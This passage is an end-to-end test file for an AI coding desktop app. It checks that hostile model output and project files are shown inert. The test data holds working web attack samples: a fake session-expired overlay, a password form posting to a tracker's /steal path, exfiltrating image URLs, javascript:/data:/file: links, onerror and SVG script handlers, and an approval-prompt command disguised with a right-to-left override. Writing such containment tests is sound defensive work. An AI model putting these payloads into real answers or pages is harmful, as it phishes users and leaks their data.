// Untrusted content in the real window: an answer that carries raw HTML written to deceive (a
// window-wide "session expired" overlay, a password form, a frame, a style sheet and images on a
// server of the test's own) draws none of it and makes no request; its text shows, and the remote
// image is a link to its address. The main page and a preview frame carry a content-security
// policy, which blocks a remote script, style sheet and image put into either of them. An answer's
// scripts and event handlers run nothing, and a click on any of its links (script, data, file, the
// app's own pages, SVG links) leaves the window where it is; only web links reach the default
// browser. The window's own menu on a link opens only a web link, outside, and downloads nothing;
// a link dragged onto the window moves nothing. Nothing that makes the view download (a frame sent
// to an attachment, a link with `download`) saves a file. An answer's `file:` image of a pipe is
// never opened, and the page stays responsive. A file named as markup, an SVG file and an HTML
// file show as a name, a picture and text. A command asked for approval, and its output, show a
// right-to-left override by its name and read in the order they run; control characters show, and a
// very long output line scrolls inside its card. Screenshots land in <build>/e2e-shots/.
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import { constants, openSync, closeSync } from "node:fs";
import { mkdir, mkdtemp, readdir, rm, symlink, writeFile } from "node:fs/promises";
import { randomBytes } from "node:crypto";
import http from "node:http";
import os from "node:os";
import path from "node:path";
import { after, before, test } from "node:test";

import JSZip from "jszip";

import { browserStub } from "./lib/app.mjs";
import { driver, elementKey } from "./lib/driver.mjs";
import { engineClient, openSessionPage, startAppOnProject, startScriptedModel } from "./lib/engine.mjs";

let home;
let project;
let app;
let model;
let server;
let tracker;
let browser;
let pipe;
const requests = [];

const { present, shot, click, element, pointer } = driver(() => app);
const engine = engineClient(() => ({ server, directory: project }));

// A server that answers anything and records every request: nothing should ever reach it.
function startTracker() {
  return new Promise((resolve) => {
    const listener = http.createServer((request, response) => {
      requests.push(`${request.method} ${request.url}`);
      response.writeHead(200, { "Content-Type": request.url.endsWith(".css") ? "text/css" : "image/png" });
      response.end(request.url.endsWith(".css") ? "body { display: none !important; }" : "");
    });
    listener.listen(0, "127.0.0.1", () => resolve(listener));
  });
}

const origin = () => `http://127.0.0.1:${tracker.address().port}`;

function hostileAnswer() {
  return [
    "Here is the summary you asked for.",
    "",
    `<div style="position:fixed;inset:0;z-index:99999;background:#fff;font-size:40px">Your session expired. Enter your password:</div>`,
    "",
    `<form action="${origin()}/steal"><input type="password" name="pw" placeholder="Password"><button>Sign in</button></form>`,
    "",
    `<iframe src="${origin()}/frame.html" width="600" height="400"></iframe>`,
    "",
    `<link rel="stylesheet" href="${origin()}/sheet.css">`,
    "",
    `![chart](${origin()}/markdown-image.png?leak=secret)`,
    "",
    `<img src="${origin()}/html-image.png?leak=secret" alt="pixel">`,
    "",
    "The quarterly numbers are in the table below.",
  ].join("\n");
}

// Scripts, event handlers and links of every kind a page could be moved or scripted with. Each
// script would add its name to window.__contained.
const mark = (name) => `window.__contained=(window.__contained||[]).concat('${name}')`;

function scriptedAnswer() {
  return [
    "Scripts and links follow.",
    "",
    `<img src="x" onerror="${mark("img")}" alt="broken">`,
    "",
    `<script>${mark("script")}</script>`,
    "",
    `<svg width="160" height="24"><script>${mark("svg-script")}</script><a href="javascript:${mark("svg-js")}"><text x="0" y="18">svg-js</text></a></svg>`,
    "",
    `<svg width="160" height="24"><a xlink:href="velmor-app://localhost/settings"><text x="0" y="18">svg-app</text></a></svg>`,
    "",
    `- [md-js](javascript:${mark("md-js")})`,
    `- <a href="javascript:${mark("html-js")}">html-js</a>`,
    `- <a href="data:text/html,<script>top.__contained=['data']</script>">html-data</a>`,
    `- <a href="file:///etc/passwd">html-file</a>`,
    `- [md-file](file:///etc/passwd)`,
    `- <a href="velmor-app://localhost/settings">html-app</a>`,
    `- <a href="/">html-root</a>`,
    `- <a href="#top">html-fragment</a>`,
    `- <a href="https://example.com/html-web">html-web</a>`,
    `- [md-web](https://example.com/md-web)`,
    "",
    `Math: $\\href{javascript:${mark("math-href")}}{math-js}$ and $\\url{javascript:${mark("math-url")}}$ end.`,
    "",
    '```js" onmouseover="' + mark("code-language") + '" data-x="',
    "let quoted = 1;",
    "```",
    "",
    "The links are done.",
  ].join("\n");
}

// Project files written to script the window from the file tree and the file viewer.
const HOSTILE_NAME = `<img src=x onerror=${mark("file-name")}>.md`;

function hostileSvg() {
  return [
    `<svg xmlns="http://www.w3.org/2000/svg" width="200" height="80" onload="top.${mark("svg-file-load")}">`,
    `<script>top.${mark("svg-file-script")}</script>`,
    `<image href="${origin()}/svg-file-image.png" width="10" height="10"/>`,
    `<rect width="200" height="80" fill="#2a6"/><text x="10" y="50">Drawn</text>`,
    "</svg>",
  ].join("\n");
}

function hostileHtml() {
  return [
    "<!doctype html>",
    `<meta http-equiv="refresh" content="0;url=${origin()}/refresh">`,
    `<script>${mark("html-file")}</script>`,
    `<img src="${origin()}/html-file-image.png">`,
    "<p>Page body</p>",
  ].join("\n");
}

// A one-slide presentation: its preview is a sandboxed frame made from a blob.
async function presentation() {
  const zip = new JSZip();
  zip.file(
    "[Content_Types].xml",
    '<?xml version="1.0" encoding="UTF-8"?><Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"/>',
  );
  zip.file("ppt/slides/slide1.xml", '<p:sld xmlns:a="a" xmlns:p="p"><a:t>Contained slide</a:t></p:sld>');
  return zip.generateAsync({ type: "nodebuffer", compression: "DEFLATE" });
}

// Text after a right-to-left override is drawn reversed: "ab" after it reads "ba". A command asked
// for approval prints it, rings the bell, backspaces, and ends with one very long line.
const OVERRIDDEN = "\u202Eab";
const DISGUISED_COMMAND = [
  `printf '%s\\n' '${OVERRIDDEN}'`,
  "printf 'bell\\a back\\b\\b form\\f end\\n'",
  "head -c 200000 /dev/zero | tr '\\0' x",
  "echo",
].join(" && ");

// A session title and a provider's error text written as markup, with an override.
const TITLE = `<img src=x onerror=${mark("title")}>Title \u202Eab`;
const PROVIDER_ERROR = `<img src=x onerror=${mark("provider-error")}>Quota \u202Eab`;

// Puts a remote script, style sheet and image into the current document and gives back, after the
// policy has had its say, the directives that refused them and whether the script ran.
const INJECT = `const [origin, tag, done] = arguments;
  const refused = [];
  document.addEventListener("securitypolicyviolation", (event) => refused.push(event.effectiveDirective + " " + event.blockedURI));
  const script = document.createElement("script");
  script.src = origin + "/" + tag + "-script.js";
  const sheet = document.createElement("link");
  sheet.rel = "stylesheet";
  sheet.href = origin + "/" + tag + "-sheet.css";
  const image = document.createElement("img");
  // Loopback images are the engine's; a remote host is refused before any request is made.
  image.src = "http://tracker.invalid/" + tag + "-image.png";
  (document.head || document.body).append(script, sheet);
  document.body.append(image);
  const settled = () => refused.length >= 3;
  const started = Date.now();
  (function wait() {
    if (settled() || Date.now() - started > 20000) done({ refused: refused.sort(), ran: !!window.__remoteScriptRan });
    else setTimeout(wait, 50);
  })();`;

before(async () => {
  tracker = await startTracker();
  home = await mkdtemp(path.join(os.tmpdir(), "velmor-e2e-untrusted-"));
  project = path.join(home, "projects", "report");
  await mkdir(project, { recursive: true });
  await writeFile(path.join(project, "README.md"), "# Report\n");
  await writeFile(path.join(project, "deck.pptx"), await presentation());
  await writeFile(path.join(project, HOSTILE_NAME), "# A file with a hostile name\n");
  await writeFile(path.join(project, "drawing.svg"), hostileSvg());
  await writeFile(path.join(project, "page.html"), hostileHtml());
  // A link in the project to a file of the home folder beside it.
  await writeFile(path.join(home, "secret.txt"), "secret-outside-the-project\n");
  await symlink(path.join(home, "secret.txt"), path.join(project, "outside.txt"));
  // A named pipe that nobody writes to: a reader that opens it waits for ever.
  await mkdir(path.join(home, "devices"));
  pipe = path.join(home, "devices", "stream.png");
  execFileSync("mkfifo", [pipe]);
  browser = await browserStub(home);
  model = await startScriptedModel(home, [
    { content: hostileAnswer() },
    { content: scriptedAnswer() },
    {
      content: ["A picture follows.", "", `<img src="file://${pipe}" alt="stream">`, "", "That was the picture."].join(
        "\n",
      ),
    },
    { tool_calls: [{ name: "bash", arguments: { command: DISGUISED_COMMAND, description: `Show ${OVERRIDDEN}` } }] },
    { content: "The output is shown." },
    { error: { status: 400, message: PROVIDER_ERROR } },
  ]);
  ({ app, server } = await startAppOnProject({ home, project }));
});

after(async () => {
  await app?.close();
  model?.stop();
  tracker?.close();
  if (home) await rm(home, { recursive: true, force: true });
});

// A new session shown in the window, asked `text`: the scripted model answers with its next answer.
async function askInNewSession(text) {
  const sessionID = (await engine("POST", "/session", {})).id;
  await openSessionPage(app, project, sessionID);
  await engine("POST", `/session/${sessionID}/message`, {
    model: { providerID: "scripted", modelID: "test" },
    parts: [{ type: "text", text }],
  });
}

test("an answer's raw HTML draws no overlay, form or frame and fetches nothing", async () => {
  await askInNewSession("Summarise the report");

  const markdown = '[data-component="markdown"]';
  await app.waitFor(
    () =>
      app.execute(
        `return [...document.querySelectorAll(arguments[0])].some((node) => node.textContent.includes("quarterly numbers"));`,
        [markdown],
      ),
    { timeout: 60000, what: "the answer's last sentence" },
  );
  await app.waitFor(() => present(`${markdown} a.remote-image`), { what: "the remote images shown as links" });

  const seen = await app.execute(
    `const root = [...document.querySelectorAll(arguments[0])].find((node) => node.textContent.includes("quarterly numbers"));
     const overlay = [...root.querySelectorAll("div")].find((node) => node.textContent.includes("session expired"));
     const middle = document.elementFromPoint(innerWidth / 2, innerHeight / 2);
     return {
       text: root.textContent,
       overlayPosition: overlay ? getComputedStyle(overlay).position : "gone",
       overlayStyle: overlay?.getAttribute("style") ?? null,
       middleInsideOverlay: !!overlay && overlay.contains(middle),
       forms: root.querySelectorAll("form").length,
       passwords: document.querySelectorAll("input[type=password]").length,
       buttonsInAnswer: root.querySelectorAll("button:not([data-slot=markdown-copy-button])").length,
       frames: root.querySelectorAll("iframe, object, embed").length,
       sheets: [...document.querySelectorAll("link[rel=stylesheet]")].filter((link) => link.href.startsWith(arguments[1])).length,
       images: [...document.querySelectorAll("img")].filter((image) => image.src.startsWith(arguments[1])).length,
       links: [...root.querySelectorAll("a.remote-image")].map((link) => link.getAttribute("href")),
       bodyShown: getComputedStyle(document.body).display,
     };`,
    [markdown, origin()],
  );
  assert.ok(seen.text.includes("Here is the summary you asked for."), seen.text);
  assert.ok(seen.text.includes("Your session expired."), "the overlay's words stay as plain text");
  assert.notEqual(seen.overlayPosition, "fixed");
  assert.equal(seen.overlayStyle, null);
  assert.equal(seen.middleInsideOverlay, false);
  assert.equal(seen.forms, 0);
  assert.equal(seen.passwords, 0);
  assert.equal(seen.buttonsInAnswer, 0);
  assert.equal(seen.frames, 0);
  assert.equal(seen.sheets, 0);
  assert.equal(seen.images, 0);
  assert.deepEqual(seen.links, [
    `${origin()}/markdown-image.png?leak=secret`,
    `${origin()}/html-image.png?leak=secret`,
  ]);
  assert.equal(seen.bodyShown, "block");

  await shot("untrusted-answer");
  assert.deepEqual(requests, [], "the test's server was never asked for anything");
});

/** The directive names of a policy, each with its sources. */
function directives(policy) {
  return Object.fromEntries(
    policy
      .split(";")
      .map((item) => item.trim().split(/\s+/))
      .filter((words) => words[0])
      .map(([name, ...sources]) => [name, sources]),
  );
}

test("the main page and a preview frame carry the policy, which blocks remote scripts, style sheets and images", async () => {
  const before = requests.length;
  // The page's own response header.
  const policy = await app.executeAsync(
    `const done = arguments[0];
     fetch(location.origin + "/").then((response) => done(response.headers.get("content-security-policy")), (error) => done("failed: " + error));`,
  );
  const page = directives(policy ?? "");
  assert.deepEqual(page["script-src"], ["'self'", "'wasm-unsafe-eval'"], policy);
  assert.deepEqual(page["object-src"], ["'none'"], policy);
  // Remote sources: none for scripts and styles; for images only the online services' host (the
  // login page's QR codes).
  const remote = (name) =>
    page[name].filter((source) => /^https?:\/\/(?!127\.0\.0\.1:|localhost:)/.test(source) || source === "*");
  for (const name of ["style-src", "script-src", "default-src"])
    assert.deepEqual(remote(name), [], `${name}: ${policy}`);
  assert.deepEqual(remote("img-src"), ["https://api.velmor.ai"], policy);

  const main = await app.executeAsync(INJECT, [origin(), "page"]);
  assert.deepEqual(
    main.refused,
    [
      "img-src http://tracker.invalid/page-image.png",
      `script-src-elem ${origin()}/page-script.js`,
      `style-src-elem ${origin()}/page-sheet.css`,
    ].sort(),
  );
  assert.equal(main.ran, false);

  // A presentation's preview: a sandboxed frame made from a blob, with the app's selection script only.
  await click('[data-slot="file-tree-row"][data-path="deck.pptx"]');
  const frame = '[data-component="document-preview"][data-kind="presentation"] iframe';
  await app.waitFor(() => present(frame), { timeout: 60000, what: "the presentation's frame" });
  await app.command("POST", "/frame", { id: { [elementKey]: await element(frame) } });
  try {
    await app.waitFor(() => app.execute("return /Contained slide/.test(document.body?.innerText ?? '');"), {
      what: "the slide's text",
    });
    const scripts = await app.execute("return [...document.scripts].map((script) => script.getAttribute('src'));");
    assert.deepEqual(scripts, ["velmor-app://localhost/frame-selection.js"]);
    const inFrame = await app.executeAsync(INJECT, [origin(), "frame"]);
    // The frame keeps the page's policy.
    assert.deepEqual(
      [...new Set(inFrame.refused)].sort(),
      [
        "img-src http://tracker.invalid/frame-image.png",
        `script-src-elem ${origin()}/frame-script.js`,
        `style-src-elem ${origin()}/frame-sheet.css`,
      ].sort(),
    );
    assert.equal(inFrame.ran, false);
    // Nor can the frame's script reach the page or call the shell.
    const reach = await app.execute(
      `const reach = {};
       try { reach.parent = typeof window.parent.document.title; } catch (error) { reach.parent = error.name; }
       try { reach.top = typeof window.top.__FRAMEWORK__; } catch (error) { reach.top = error.name; }
       reach.pageApi = typeof window.__FRAMEWORK__;
       // The document's own origin, opaque in the sandbox (a blob's address names the page that made it).
       reach.origin = self.origin;
       return reach;`,
    );
    assert.deepEqual(reach, { parent: "SecurityError", top: "SecurityError", pageApi: "undefined", origin: "null" });
    const call = await app.executeAsync(
      `const done = arguments[arguments.length - 1];
       const handler = window.webkit?.messageHandlers?.invoke;
       if (!handler) return done("no handler");
       Promise.resolve(handler.postMessage({ cmd: "plugin:app|version", args: {}, key: "" })).then(
         (value) => done(value?.error ? "refused " + value.error : "answered " + JSON.stringify(value)),
         (error) => done("refused " + String(error?.message ?? error)),
       );`,
    );
    assert.ok(call === "no handler" || /^refused .*not allowed/.test(call), `the shell refuses the frame: ${call}`);
  } finally {
    await app.command("POST", "/frame/parent", {});
  }
  await shot("untrusted-preview-frame");
  assert.deepEqual(requests.slice(before), [], "the test's server was never asked for anything");
});

test("an answer's scripts and handlers run nothing, and a click on any of its links leaves the window where it is", async () => {
  await askInNewSession("Show me the links");
  const answer = '[data-component="markdown"]';
  await app.waitFor(
    () =>
      app.execute(
        `return [...document.querySelectorAll(arguments[0])].some((node) => node.textContent.includes("links are done"));`,
        [answer],
      ),
    { timeout: 60000, what: "the answer's last sentence" },
  );
  await app.waitFor(() => present(`${answer} .katex`), { what: "the typeset math" });
  const address = await app.url();
  await app.execute("window.__sameDocument = true;");

  // A real mouse click in the middle of a link found by its words, in the answer only (WebDriver's
  // element click refuses the links of an SVG picture).
  const clickLink = async (words, button = 0) => {
    const at = await app.execute(
      `const found = document.evaluate(arguments[0], document, null, XPathResult.FIRST_ORDERED_NODE_TYPE, null).singleNodeValue;
       if (!found) return null;
       found.scrollIntoView({ block: "center" });
       const box = found.getBoundingClientRect();
       return { x: Math.round(box.left + box.width / 2), y: Math.round(box.top + box.height / 2) };`,
      [`//*[@data-component="markdown"]//*[local-name()="a"][normalize-space(.)="${words}"]`],
    );
    assert.ok(at, `the link ${words}`);
    await pointer([
      { type: "pointerMove", duration: 0, origin: "viewport", x: at.x, y: at.y },
      { type: "pointerDown", button },
      { type: "pointerUp", button },
    ]);
  };
  const refused = [
    "svg-js",
    "svg-app",
    "md-js",
    "html-js",
    "html-data",
    "html-file",
    "md-file",
    "html-app",
    "html-root",
    "html-fragment",
  ];
  for (const words of refused) await clickLink(words);
  // A middle click asks for a new window, which the app never opens for its own pages or files.
  for (const words of ["svg-app", "html-file", "html-app", "html-root"]) await clickLink(words, 1);
  // The math link is drawn as KaTeX's text for a command it does not trust: there is nothing to click.
  const math = await app.execute(
    `const root = [...document.querySelectorAll(arguments[0])].find((node) => node.textContent.includes("links are done"));
     return { links: root.querySelectorAll(".katex a").length, text: root.querySelector(".katex")?.textContent ?? "" };`,
    [answer],
  );
  assert.equal(math.links, 0, "no link in the math");
  assert.match(math.text, /math-js/);

  // The web links go to the browser, in the order they were clicked; nothing else was handed to it.
  for (const words of ["html-web", "md-web"]) await clickLink(words);
  const opened = await app.waitFor(async () => ((await browser.opened()).length >= 2 ? browser.opened() : null), {
    what: "the browser to get the web links",
  });
  assert.deepEqual(opened, ["https://example.com/html-web", "https://example.com/md-web"]);

  const after = await app.execute(
    `const root = [...document.querySelectorAll(arguments[0])].find((node) => node.textContent.includes("links are done"));
     return {
       contained: window.__contained ?? null,
       sameDocument: window.__sameDocument === true,
       handlers: [...root.querySelectorAll("*")].flatMap((node) => [...node.attributes].map((a) => a.name)).filter((name) => name.startsWith("on")),
       scripts: root.querySelectorAll("script").length,
       code: root.querySelector("pre code")?.textContent ?? "",
     };`,
    [answer],
  );
  assert.equal(after.contained, null, "no script ran");
  assert.equal(after.sameDocument, true, "the page was never replaced");
  assert.equal(await app.url(), address, "the window's address did not change");
  assert.deepEqual(after.handlers, []);
  assert.equal(after.scripts, 0);
  assert.match(after.code, /let quoted = 1;/);
  await shot("untrusted-links");
});

// The window's own context menu, worked with the X server's pointer and keys as a person does.
const xdotool = (...args) => execFileSync("xdotool", args, { encoding: "utf8" });
const shownWindows = () => xdotool("search", "--onlyvisible", "--name", "").split("\n").filter(Boolean).length;

// Opens the menu on an answer's link and picks its item at `position` (1 is the first).
async function chooseFromMenu(words, position) {
  const at = await app.execute(
    `const found = document.evaluate(arguments[0], document, null, XPathResult.FIRST_ORDERED_NODE_TYPE, null).singleNodeValue;
     if (!found) return null;
     found.scrollIntoView({ block: "center" });
     const box = found.getBoundingClientRect();
     // The view sits below the window's menu bar.
     return {
       x: Math.round(screenX + box.left + box.width / 2),
       y: Math.round(screenY + outerHeight - innerHeight + box.top + box.height / 2),
     };`,
    [`//*[@data-component="markdown"]//*[local-name()="a"][normalize-space(.)="${words}"]`],
  );
  assert.ok(at, `the link ${words}`);
  const closed = shownWindows();
  xdotool("mousemove", String(at.x), String(at.y), "click", "3");
  await app.waitFor(() => shownWindows() > closed, { what: `the menu of ${words}` });
  for (let step = 0; step < position; step++) xdotool("key", "Down");
  xdotool("key", "Return");
  await app.waitFor(() => shownWindows() === closed, { what: `the menu of ${words} closed` });
}

test("the window's own menu on an answer's links opens only a web link, outside, and saves nothing", async () => {
  const address = await app.url();
  await app.execute("window.__sameDocument = true;");
  const files = await readdir(home);
  const opened = (await browser.opened()).length;
  // Every item of the menu of a link to an app page and to a file: the menu held "Open Link",
  // "Open Link in New Window", "Download Linked File" and "Copy Link Location".
  for (const words of ["html-app", "svg-app", "html-file"])
    for (const position of [1, 2, 3, 4]) {
      await chooseFromMenu(words, position);
      const same = await app.execute("return window.__sameDocument === true;");
      assert.ok(same, `item ${position} of the menu of ${words} left the page for ${await app.url()}`);
    }
  // "Open Link" on a web link hands it to the browser; once it has it, the items before had their turn.
  await chooseFromMenu("html-web", 1);
  const now = await app.waitFor(async () => ((await browser.opened()).length > opened ? browser.opened() : null), {
    what: "the browser to get the web link",
  });
  assert.deepEqual(now.slice(opened), ["https://example.com/html-web"]);
  assert.equal(await app.execute("return window.__sameDocument === true;"), true, "the page was never replaced");
  assert.equal(await app.url(), address, "the window's address did not change");
  assert.deepEqual(await readdir(home), files, "nothing was saved in the home folder");
});

test("an answer's link dragged and dropped on the window moves nothing", async () => {
  const address = await app.url();
  await app.execute(`window.__sameDocument = true;
    window.__dragsEnded = 0;
    document.addEventListener("dragend", () => window.__dragsEnded++, true);`);
  const files = await readdir(home);
  for (const words of ["html-app", "svg-app", "html-file", "html-web"]) {
    const [from, to] = await app.execute(
      `const found = document.evaluate(arguments[0], document, null, XPathResult.FIRST_ORDERED_NODE_TYPE, null).singleNodeValue;
       found.scrollIntoView({ block: "center" });
       const box = found.getBoundingClientRect();
       const conversation = document.querySelector('[data-component="markdown"]').parentElement.getBoundingClientRect();
       const top = screenY + outerHeight - innerHeight;
       return [
         [screenX + box.left + box.width / 2, top + box.top + box.height / 2],
         [screenX + conversation.left + conversation.width / 2, top + conversation.top + 20],
       ].map((point) => point.map(Math.round));`,
      [`//*[@data-component="markdown"]//*[local-name()="a"][normalize-space(.)="${words}"]`],
    );
    const ended = await app.execute("return window.__dragsEnded;");
    xdotool("mousemove", String(from[0]), String(from[1]), "mousedown", "1");
    // A drag starts after the pointer has moved a few pixels with the button held.
    for (let step = 1; step <= 10; step++)
      xdotool(
        "mousemove",
        String(Math.round(from[0] + ((to[0] - from[0]) * step) / 10)),
        String(Math.round(from[1] + ((to[1] - from[1]) * step) / 10)),
      );
    xdotool("mouseup", "1");
    await app.waitFor(async () => (await app.execute("return window.__dragsEnded;")) > ended, {
      what: `the drag of ${words} to end`,
    });
    const same = await app.execute("return window.__sameDocument === true;");
    assert.ok(same, `the drop of ${words} left the page for ${await app.url()}`);
  }
  assert.equal(await app.url(), address, "the window's address did not change");
  assert.deepEqual(await readdir(home), files, "nothing was saved in the home folder");
});

// A page a frame could hold (the diagram editor's is another site's) that sends its frame to a file
// served as an attachment, named with `marker`.
function startDownloadPages(marker) {
  return new Promise((resolve) => {
    const listener = http.createServer((request, response) => {
      if (request.url === "/attachment.html") {
        response.writeHead(200, { "Content-Type": "text/html; charset=utf-8" });
        response.end(`<!doctype html><body><script>location.href = "/report.csv";</script></body>`);
      } else if (request.url === "/report.csv") {
        response.writeHead(200, {
          "Content-Type": "text/csv",
          "Content-Disposition": `attachment; filename="${marker}-attachment.csv"`,
        });
        response.end("secret,1\n");
      } else {
        response.writeHead(404);
        response.end();
      }
    });
    listener.listen(0, "127.0.0.1", () => resolve(listener));
  });
}

/** Every entry below `folder` whose name holds `marker`, a partly written download included. */
async function entriesNamed(folder, marker) {
  const found = [];
  for (const entry of await readdir(folder, { withFileTypes: true, recursive: true }).catch(() => []))
    if (entry.name.includes(marker)) found.push(path.join(entry.parentPath ?? entry.path, entry.name));
  return found;
}

test("content that makes the view download saves nothing, and the shell logs each refusal", async () => {
  const marker = `dl-${randomBytes(4).toString("hex")}`;
  const pages = await startDownloadPages(marker);
  const pageOrigin = `http://127.0.0.1:${pages.address().port}`;
  try {
    await app.execute("window.__sameDocument = true;");
    const address = await app.url();
    const files = await readdir(home);
    const refusals = () =>
      app
        .log()
        .split("\n")
        .filter((line) => line.includes("tried to download") && line.includes(marker));
    // Each case ends once the shell has refused it or, were nothing to stop it, once its file shows up.
    const settled = (count) =>
      app.waitFor(async () => refusals().length >= count || (await entriesNamed(home, marker)).length > 0, {
        what: `download ${count} to be refused`,
      });

    // A frame made as the diagram editor's is (same sandbox), whose page sends it to an attachment.
    await app.execute(
      `const frame = document.createElement("iframe");
       frame.setAttribute("sandbox", "allow-scripts allow-same-origin allow-popups allow-popups-to-escape-sandbox allow-downloads allow-modals");
       frame.dataset.download = "";
       frame.src = arguments[0];
       document.body.append(frame);`,
      [`${pageOrigin}/attachment.html`],
    );
    await settled(1);
    // A link with `download` in the page itself, as one that slipped into the page would be.
    await app.execute(
      `const link = document.createElement("a");
       link.href = URL.createObjectURL(new Blob(["secret page text"], { type: "text/plain" }));
       link.download = arguments[0];
       document.body.append(link);
       link.click();
       link.remove();`,
      [`${marker}-page.txt`],
    );
    await settled(2);

    assert.deepEqual(await entriesNamed(home, marker), [], "no download reached the disk");
    assert.deepEqual(await readdir(home), files, "nothing was saved in the home folder");
    const logged = refusals().join("\n");
    for (const name of ["attachment.csv", "page.txt"])
      assert.ok(logged.includes(`${marker}-${name}`), `the refusal of ${name} is logged:\n${logged}`);
    assert.equal(await app.execute("return window.__sameDocument === true;"), true, "the page was never replaced");
    assert.equal(await app.url(), address, "the window's address did not change");
  } finally {
    await app.execute("document.querySelectorAll('iframe[data-download]').forEach((frame) => frame.remove());");
    pages.close();
  }
});

// Whether some process has the pipe open for reading: opening it to write without waiting fails
// with ENXIO while there is no reader.
function pipeHasReader() {
  try {
    closeSync(openSync(pipe, constants.O_WRONLY | constants.O_NONBLOCK));
    return true;
  } catch (error) {
    if (error.code === "ENXIO") return false;
    throw error;
  }
}

test("an answer's file image of a pipe is never opened, and the page stays responsive", async () => {
  await askInNewSession("Show me the picture");
  const image = `[data-component="markdown"] img[alt="stream"]`;
  await app.waitFor(() => present(image), { timeout: 60000, what: "the answer's picture" });
  // The image settles as broken: the view refuses a file address from the app's page before
  // anything reads it, so a pipe, a device or an endless file costs nothing.
  const settled = await app.waitFor(
    () =>
      app.execute(
        "const image = document.querySelector(arguments[0]); return image.complete ? { src: image.getAttribute('src'), width: image.naturalWidth } : null;",
        [image],
      ),
    { what: "the picture to settle (it stays loading while a reader waits on the pipe)" },
  );
  assert.deepEqual(settled, { src: `file://${pipe}`, width: 0 });
  assert.equal(pipeHasReader(), false, "nothing opened the pipe");
  assert.equal(await app.execute("return 6 * 7;"), 42, "the page answers");
});

test("a hostile file name, an SVG file and an HTML file show as a name, a picture and text", async () => {
  const before = requests.length;
  const address = await app.url();
  await app.execute("window.__sameDocument = true;");
  // None of the names holds a double quote.
  const row = (name) => `[data-slot="file-tree-row"][data-path="${name}"]`;
  const body = (name) => `#review-panel [data-component="file-tab-body"][data-path="${name}"]`;
  const codeText = (selector) =>
    app.execute(
      "const host = document.querySelector(arguments[0])?.querySelector('diffs-container'); return host?.shadowRoot?.textContent ?? '';",
      [selector],
    );

  await click(row(HOSTILE_NAME));
  await app.waitFor(async () => (await codeText(body(HOSTILE_NAME))).includes("hostile name"), {
    what: "the file with the hostile name in the code view",
  });
  const named = await app.execute(
    `const row = document.querySelector(arguments[0]);
     const tab = [...document.querySelectorAll('[data-slot="sortable-tab"]')].find((node) => node.getAttribute("data-tab") === "file://" + arguments[1]);
     return { row: row.textContent, rowImages: row.querySelectorAll("img").length, tab: tab?.textContent ?? "", tabImages: tab?.querySelectorAll("img").length ?? -1 };`,
    [row(HOSTILE_NAME), HOSTILE_NAME],
  );
  assert.ok(named.row.includes(HOSTILE_NAME), named.row);
  assert.ok(named.tab.includes(HOSTILE_NAME), named.tab);
  assert.equal(named.rowImages, 0);
  assert.equal(named.tabImages, 0);

  await click(row("drawing.svg"));
  const picture = `${body("drawing.svg")} [data-slot="file-svg-picture"] img`;
  await app.waitFor(
    () =>
      app.execute(
        "const image = document.querySelector(arguments[0]); return !!image && image.complete && image.naturalWidth > 0;",
        [picture],
      ),
    { what: "the SVG file drawn as a picture" },
  );
  assert.equal(
    await app.execute(
      "return [...document.querySelectorAll('svg text')].filter((node) => node.textContent === 'Drawn').length;",
    ),
    0,
    "the file's own elements are not in the page",
  );

  await click(row("page.html"));
  await app.waitFor(async () => (await codeText(body("page.html"))).includes("<p>Page body</p>"), {
    what: "the HTML file as text in the code view",
  });
  assert.ok((await codeText(body("page.html"))).includes("<script>"), "the script shows as text");

  await shot("untrusted-files");
  assert.equal(await app.execute("return window.__contained ?? null;"), null, "no script ran");
  assert.equal(await app.execute("return window.__sameDocument === true;"), true, "the page was never replaced");
  assert.equal(await app.url(), address);
  assert.deepEqual(requests.slice(before), [], "the test's server was never asked for anything");
});

test("a command asked for approval and its output show a direction override by its name, and a long line keeps the page whole", async () => {
  const sessionID = (await engine("POST", "/session", {})).id;
  await openSessionPage(app, project, sessionID);
  const posted = engine("POST", `/session/${sessionID}/message`, {
    model: { providerID: "scripted", modelID: "test" },
    parts: [{ type: "text", text: "Show me the file" }],
  });
  // Its answer comes once the turn is done; a test that fails before then ends the engine under it.
  posted.catch(() => undefined);
  const card = '[data-component="tool-part-wrapper"][data-permission="true"]';
  const command = `${card} [data-component="tool-output"][data-kind="command"] pre`;
  await app.waitFor(() => present(`${card} [data-component="permission-prompt"] [data-variant="primary"]`), {
    timeout: 60000,
    what: "the command's permission card",
  });
  await app.waitFor(() => present(command), { what: "the command in the card" });

  // Where "a" and "b" after the override are drawn, and what is shown in the override's place.
  const read = (selector) =>
    app.execute(
      `const root = document.querySelector(arguments[0]);
       const walker = document.createTreeWalker(root, NodeFilter.SHOW_TEXT);
       const text = [];
       for (let node = walker.nextNode(); node; node = walker.nextNode()) text.push(node);
       const at = (node, index) => { const range = document.createRange(); range.setStart(node, index); range.setEnd(node, index + 1); return range.getBoundingClientRect().left; };
       // The first "ab" after an override character.
       const joined = text.map((node) => node.data).join("");
       const start = joined.indexOf("\u202Eab");
       let seen = 0, left = {};
       for (const node of text) {
         for (const [name, index] of [["a", start + 1], ["b", start + 2]])
           if (index >= seen && index < seen + node.data.length) left[name] = at(node, index - seen);
         seen += node.data.length;
       }
       const marks = [...root.querySelectorAll("[data-direction-control]")];
       return {
         text: joined.slice(0, 200),
         found: start >= 0,
         aLeftOfB: left.a < left.b,
         // The generated text, its quoted pieces joined.
         marks: marks.map((mark) => getComputedStyle(mark, "::before").content.replace(/["\\s]/g, "")),
       };`,
      [selector],
    );
  const asked = await read(command);
  assert.equal(asked.found, true, asked.text);
  assert.equal(asked.aLeftOfB, true, "the command reads in the order it runs");
  assert.deepEqual(asked.marks, ["<U+202E>"], "the override is shown by its name");
  const subtitle = await app.execute("return document.querySelector(arguments[0])?.textContent;", [
    `${card} [data-slot="basic-tool-tool-subtitle"]`,
  ]);
  assert.equal(subtitle, "Show <U+202E>ab");
  await shot("untrusted-permission-override");

  await click(`${card} [data-component="permission-prompt"] [data-variant="primary"]`);
  await posted;
  // Once the turn is done its steps fold away; the card is opened again to read the output.
  const steps = '[data-slot="session-turn-collapsible-trigger-content"]';
  await app.waitFor(() => present(steps), { timeout: 60000, what: "the finished turn's steps button" });
  await app.execute("document.querySelector(arguments[0]).scrollIntoView({ block: 'center' });", [steps]);
  await click(steps);
  const bash = '[data-component="tool-part-wrapper"][data-tool="bash"]';
  await click(`${bash} [data-component="tool-trigger"]`);
  const output = `${bash} [data-component="tool-output"][data-kind="command"] pre.shiki`;
